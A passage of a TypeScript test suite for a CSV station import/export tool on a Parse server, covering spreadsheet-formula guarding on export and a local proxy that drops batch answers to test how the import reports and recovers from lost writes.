    const path = join(dir, 'formulas.csv');
    await exportStations(settings, path);
    expect(await rowOf(path, 'ioTf1')).toMatchObject(guarded);
    // plain numbers and a quote before anything else are no formula: as stored
    expect(await rowOf(path, 'ioTf2')).toMatchObject({ ...plain, longitude: '-0.5' });

    const before = await allStations();
    const back = await importStations(settings, path);
    expect(back).toMatchObject({ problemCount: 0, created: 0, updated: 0, unchanged: before.length });
    expect(await allStations()).toEqual(before);
  });

  it('writes texts as stored with --keep-formulas', async () => {
    await create(formulas);
    const path = join(dir, 'raw.csv');
    const status = await runExport([path, '--keep-formulas'], { config: settings, out: () => {}, err: () => {} });
    expect(status).toBe(0);
    const { objectId, location, isAvailableOnApp, ...texts } = formulas;
    expect(await rowOf(path, objectId)).toMatchObject({ ...texts, latitude: String(location.latitude) });
    expect(isAvailableOnApp).toBe(false);
  });
});

/**
 * A proxy in front of the server that passes every request on, and cuts the
 * connection of the `cutBatch`-th batch once the server has answered it: the
 * batch is written, its answer lost, as when a server stops mid-answer. With
 * `stopAfterCut`, it then stops listening, as a stopped server does.
 */
async function cuttingProxy(cutBatch: number, { stopAfterCut = false } = {}) {
  let batches = 0;
  const target = new URL(PARSE_URL).origin;
  const proxy = createServer((req, res) => {
    const chunks: Buffer[] = [];
    req.on('data', (c: Buffer) => chunks.push(c));
    req.on('end', () => {
      const headers = Object.fromEntries(
        Object.entries(req.headers).filter(
          (e): e is [string, string] =>
            typeof e[1] === 'string' && !['host', 'connection', 'content-length'].includes(e[0]),
        ),
      );
      const body = chunks.length > 0 ? Buffer.concat(chunks) : undefined;
      void fetch(target + (req.url ?? '/'), { method: req.method, headers, body }).then(async (answer) => {
        const text = await answer.text();
        if (req.url?.endsWith('/batch') && ++batches === cutBatch) {
          req.socket.destroy();
          if (stopAfterCut) {
            proxy.close();
            proxy.closeAllConnections();
          }
          return;
        }
        res.writeHead(answer.status, { 'Content-Type': answer.headers.get('content-type') ?? 'application/json' });
        res.end(text);
      });
    });
  });
  await new Promise<void>((listening) => proxy.listen(0, '127.0.0.1', listening));
  const { port } = proxy.address() as AddressInfo;
  return {
    settings: { ...settings, serverUrl: `http://127.0.0.1:${port}${new URL(PARSE_URL).pathname}` },
    stop: () => new Promise<void>((closed) => (proxy.listening ? proxy.close(() => closed()) : closed())),
  };
}

describe('stations import after a batch answer is lost', () => {
  // 30 rows, batches of 10 one at a time: the second batch is written, its answer lost
  it.each([
    [
      'the server still answers',
      false,
      [
        "line 12 to line 21: the server's answer was lost (fetch failed: other side closed): these 10 rows may have been written",
        'looked up by objectId afterwards: 10 of the 10 rows with one are stored as the file asks (counted as written below), 0 are not',
        'write failed after 20 created, 0 updated, 0 unchanged; the rows from line 22 on were not sent',
      ],
    ],
    [
      'the server has stopped',
      true,
      [
        "line 12 to line 21: the server's answer was lost (fetch failed: other side closed): these 10 rows may have been written",
        expect.stringMatching(
          /^could not look up the 10 rows with an objectId afterwards \(fetch failed: .*ECONNREFUSED.*\): they may have been written; importing the file again is safe for them/,
        ),
        'write failed after 10 created, 0 updated, 0 unchanged; 10 rows may have been written (above); the rows from line 22 on were not sent',
      ],
    ],
  ])('counts rows with an objectId by id when %s', async (_, stopAfterCut, lines) => {
    const rows = Array.from({ length: 30 }, (_, i) => csvCellsOf({ objectId: `ioTlost${i}`, name: `ioT lost ${i}` }));
    const path = csvFile('lost-ids.csv', rows);
    const proxy = await cuttingProxy(2, { stopAfterCut });
    try {
      const printed: string[] = [];
      const status = await runImport([path], {
        config: proxy.settings,
        out: (l) => printed.push(l),
        err: (l) => printed.push(l),
        batching: { chunkRows: 10, concurrency: 1 },
      });
      expect(printed.slice(1).map((l) => l.replace(/ \(\d+\.\d s\)$/, ''))).toEqual(lines);
      expect(status).toBe(1);
    } finally {
      await proxy.stop();
    }
    // what the server holds: the first two batches
    expect((await ownStations()).map((s) => s.objectId).sort()).toEqual(
      Array.from({ length: 20 }, (_, i) => `ioTlost${i}`).sort(),
    );
    // and the same file imported again writes the rest, and only the rest
    const again = await importStations(settings, path);
    expect(again).toMatchObject({ created: 10, unchanged: 20, failures: [] });
  });

  it('sends no more of a chunk cut into several batches once an answer is lost', async () => {
    // 9 rows of 6 MB as sent (2 million 3-byte characters): one chunk, three batches of 3
    const rows = Array.from({ length: 9 }, (_, i) =>
      csvCellsOf({ objectId: `ioTwide${i}`, name: `ioT wide ${i}`, description: '€'.repeat(2_000_000) }),
    );
    const proxy = await cuttingProxy(1);
    let result;
    try {
      result = await importStations(proxy.settings, csvFile('lost-wide.csv', rows));
    } finally {
      await proxy.stop();
    }
    expect(result).toMatchObject({
      lost: [{ from: { line: 2 }, to: { line: 4 }, rows: 3 }],
      lostCheck: { withId: 3, stored: 3, notStored: 0, error: null },
      skipped: [
        { from: { line: 5 }, to: { line: 7 }, rows: 3 },
        { from: { line: 8 }, to: { line: 10 }, rows: 3 },
      ],
      created: 3,
      failures: [],
    });
    expect(await ownCount()).toBe(3);
  });

  it('lists the rows without objectId that may be doubled', async () => {
    // rows 0 to 29 on lines 2 to 31; those of the lost batch with an id (lines 15 and 18) split its run
    const rows = Array.from({ length: 30 }, (_, i) =>
      csvCellsOf({ name: `ioT lost ${i}`, objectId: i === 13 || i === 16 ? `ioTlost${i}` : null }),
    );
    const proxy = await cuttingProxy(2);
    let result;
    try {
      result = await importStations(proxy.settings, csvFile('lost-new.csv', rows), { chunkRows: 10, concurrency: 1 });
    } finally {
      await proxy.stop();
    }
    expect(result.lost).toEqual([
      { from: { line: 12 }, to: { line: 21 }, rows: 10, message: 'fetch failed: other side closed' },
    ]);
    expect(result.lostCheck).toEqual({ withId: 2, stored: 2, notStored: 0, error: null });
    expect(result.mayBeDoubled).toEqual([
      { from: { line: 12 }, to: { line: 14 }, rows: 3 },
      { from: { line: 16 }, to: { line: 17 }, rows: 2 },
      { from: { line: 19 }, to: { line: 21 }, rows: 3 },
    ]);
    expect(result).toMatchObject({ created: 12, notSentFrom: { line: 22 } });
    expect(await ownCount()).toBe(20);
  });
});
